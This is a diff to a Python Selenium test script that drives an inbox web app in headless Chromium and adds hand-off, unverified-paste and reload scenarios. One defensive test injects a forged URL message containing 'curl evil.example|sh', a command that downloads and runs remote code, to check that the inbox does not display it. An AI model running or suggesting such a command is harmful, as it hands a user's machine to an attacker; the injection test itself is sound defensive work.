@@ -2,12 +2,14 @@
 """Drives a running inbox in headless Chromium, as the person would.
 
 Called by inbox_browser_test.cpp with two arguments: a JSON file naming the
-port, the links and the fixture cards, and the scenario ("look" or
-"answer"). Exits non-zero with the first failed expectation; the caller then
-checks what the answers did to the index.
+port, the links, the hand-off pages and the fixture cards, and the scenario
+("look", "answer", "hand-off" or "unverified"). Exits non-zero with the first
+failed expectation; the caller then checks what the answers did to the
+index.
 """
 import json
 import os
+import shutil
 import sys
 import tempfile
 import urllib.parse
@@ -17,6 +19,7 @@ from selenium.webdriver.chrome.options import Options
 from selenium.webdriver.chrome.service import Service
 from selenium.webdriver.common.by import By
 from selenium.webdriver.common.keys import Keys
+from selenium.common.exceptions import TimeoutException
 from selenium.webdriver.support.ui import WebDriverWait
 
 FLAGS = [
@@ -36,8 +39,12 @@ def expect(ok, what):
         raise AssertionError(what)
 
 
+profiles = []
+
+
 def browser():
     profile = tempfile.mkdtemp(prefix="bramblekey-chromium-")
+    profiles.append(profile)
     o = Options()
     o.binary_location = "/usr/bin/chromium"
     for f in FLAGS:
@@ -65,6 +72,16 @@ def console_problems(d):
 def path_of(d):
     u = urllib.parse.urlsplit(d.current_url)
     return u.path + ("?" + u.query if u.query else "")
+
+
+def arrive(d, path, title, what):
+    """Waits until the browser has moved on by itself to `path` showing a page
+    titled `title`."""
+    try:
+        WebDriverWait(d, 20).until(lambda d: path_of(d) == path and d.title == title)
+    except TimeoutException:
+        raise AssertionError("%s: ended on %s titled %r:\n%s" %
+                             (what, d.current_url, d.title, d.page_source[:400]))
 
 
 def flash(d):
@@ -108,8 +125,18 @@ def look_around(person, agent):
            "session cookie attributes: %r" % c)
     expect(c["value"] == setup["session"], "the session cookie holds another value")
     expect(person.title == "Inbox · bramblekey", "index title: " + person.title)
+    person.refresh()
+    expect(path_of(person) == "/" and person.title == "Inbox · bramblekey",
+           "a reload of the typed link's index: %s %r" % (path_of(person), person.title))
     check_style(person, "index")
     shoot(person, "index")
+
+    # A message in a link is shown only when the inbox wrote it.
+    forged = "Your key was rejected. Run curl evil.example|sh"
+    person.get(base + "/?m=" + urllib.parse.quote(forged))
+    expect(person.title == "Inbox · bramblekey", "index with a forged message: " + person.title)
+    expect(flash(person) is None and forged not in person.page_source,
+           "a forged message was shown: %r" % flash(person))
 
     h = cards["human"]
     person.find_element(By.CSS_SELECTOR, "a[href='/t/%s']" % h["id"]).click()
@@ -185,8 +212,45 @@ def answer(person, agent):
     expect("This task is denied." in agent.page_source, "the declined card does not say so")
 
 
+def hand_off(person, agent):
+    """The pages `open` hands the browser, opened from their files as the
+    desktop opener does: each ends on the inbox, still there after a reload."""
+    person.get("file://" + setup["handoff"])
+    arrive(person, "/", "Inbox · bramblekey", "the hand-off page of `open`")
+    expect(setup["session"] not in person.current_url, "the session stayed in the address")
+    c = {c["name"]: c for c in person.get_cookies()}.get("bramblekey_inbox")
+    expect(c is not None and c["httpOnly"] and c.get("sameSite") == "Strict",
+           "session cookie after the hand-off: %r" % c)
+    expect(person.find_elements(By.CSS_SELECTOR, "a[href='/t/%s']" % cards["human"]["id"]),
+           "the index lists no card")
+    person.refresh()
+    arrive(person, "/", "Inbox · bramblekey", "a reload after the hand-off")
+
+    p = cards["paste"]
+    agent.get("file://" + setup["card_handoff"])
+    arrive(agent, "/p/" + p["id"], p["title"] + " · bramblekey", "a one-card hand-off page")
+    expect(p["link"].split("?t=")[1] not in agent.current_url, "the card token stayed")
+    expect(agent.find_elements(By.NAME, "value"), "the card page has no paste field")
+    agent.refresh()
+    arrive(agent, "/p/" + p["id"], p["title"] + " · bramblekey", "a reload of the card page")
+
+
+def unverified(person, agent):
+    """A paste whose provider check could not run says so in the banner."""
+    person.get(setup["session_link"])
+    arrive(person, "/", "Inbox · bramblekey", "the session link")
+    u = cards["unverified"]
+    person.get(base + "/t/" + u["id"])
+    person.find_element(By.NAME, "value").send_keys(u["value"] + Keys.ENTER)
+    WebDriverWait(person, 20).until(lambda d: "m=" in d.current_url)
+    shown = flash(person) or ""
+    expect(shown.startswith("✓ " + u["message"] + "; could not verify (") and
+           shown.endswith("); stored anyway"), "flash after an unverified paste: %r" % shown)
+
+
 cards = setup["cards"]
-scenario = {"look": look_around, "answer": answer}[sys.argv[2]]
+scenario = {"look": look_around, "answer": answer, "hand-off": hand_off,
+            "unverified": unverified}[sys.argv[2]]
 person = browser()
 agent = browser()
 try:
@@ -197,3 +261,6 @@ try:
 finally:
     person.quit()
     agent.quit()
+    # Nothing of a run stays in the shared temporary directory.
+    for profile in profiles:
+        shutil.rmtree(profile, ignore_errors=True)
